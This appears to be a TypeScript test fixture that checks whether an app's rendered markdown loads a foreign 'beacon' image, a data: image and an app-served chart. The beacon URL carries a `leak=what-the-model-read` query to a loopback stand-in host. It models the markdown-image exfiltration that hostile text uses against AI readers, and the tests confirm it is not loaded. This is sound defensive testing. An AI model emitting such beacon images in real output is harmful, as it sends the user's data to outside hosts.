// Markdown with a foreign image, a data: image and one the app serves, for the
// browser and window tests that check which of them the page loads.
import { mkdtempSync, readFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { startPageServer, type PageServer } from './pageServer';
import { repoRoot } from './tools';

/** A 24 × 16 orange PNG. */
export const DATA_PNG = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAABgAAAAQCAIAAACDRijCAAAAGklEQVR4nGN4VqFBFcQwatCoQaMGjRpEGQIA98lJH0oJrrYAAAAASUVORK5CYII=';

/** The session files' 48 × 32 chart. */
export const CHART_PNG = readFileSync(join(repoRoot, 'crv', 'backend', 'fixtures', 'session_files', '_shared', 'artifacts', 'chart.png'));

/** A loopback server standing in for a foreign host: `requests` lists whatever reached it. */
export function startForeignHost(): Promise<PageServer> {
  return startPageServer(mkdtempSync(join(tmpdir(), 'corvane-foreign-')));
}

/** The beacon address a hostile text points its image at. */
export const beaconUrl = (foreign: PageServer) => `${foreign.origin}/beacon.png?leak=what-the-model-read`;

/** Markdown holding the beacon image, a data: image and the app-served image at `appImage`. */
export function imageMarkdown(beacon: string, appImage: string): string {
  return [
    '# Images',
    '',
    `A beacon: ![the beacon](${beacon})`,
    '',
    `Inline: ![inline dot](${DATA_PNG})`,
    '',
    `Served: ![the chart](${appImage})`,
  ].join('\n');
}

/** Serves CHART_PNG as the artifact "chart.png" under `${server.origin}/api`; returns its address. */
export function serveArtifactChart(server: PageServer): string {
  server.routes.push((req, res) => {
    if (!req.url?.startsWith('/api/artifact/chart.png')) return false;
    res.writeHead(200, { 'Content-Type': 'image/png', 'Content-Length': CHART_PNG.length }).end(CHART_PNG);
    return true;
  });
  return `${server.origin}/api/artifact/chart.png?store=default`;
}

export interface ImageFacts {
  images: { alt: string; src: string; loaded: boolean }[];
  links: { text: string; href: string | null }[];
}

/** A function body (for `execute` or an immediately called arrow) returning the `ImageFacts` under `root`. */
export const imageFactsScript = (root: string) => `
  const root = document.querySelector(${JSON.stringify(root)});
  return {
    images: [...root.querySelectorAll('img')].map((i) => ({ alt: i.alt, src: i.getAttribute('src'), loaded: i.complete && i.naturalWidth > 0 })),
    links: [...root.querySelectorAll('.ast-img-link')].map((a) => ({ text: a.textContent, href: a.getAttribute('href') })),
  };`;

/** What the facts must say once both allowed images have loaded. */
export function expectedImageFacts(beacon: string, appImage: string): ImageFacts {
  return {
    images: [
      { alt: 'inline dot', src: DATA_PNG, loaded: true },
      { alt: 'the chart', src: appImage, loaded: true },
    ],
    links: [{ text: 'the beacon', href: beacon }],
  };
}
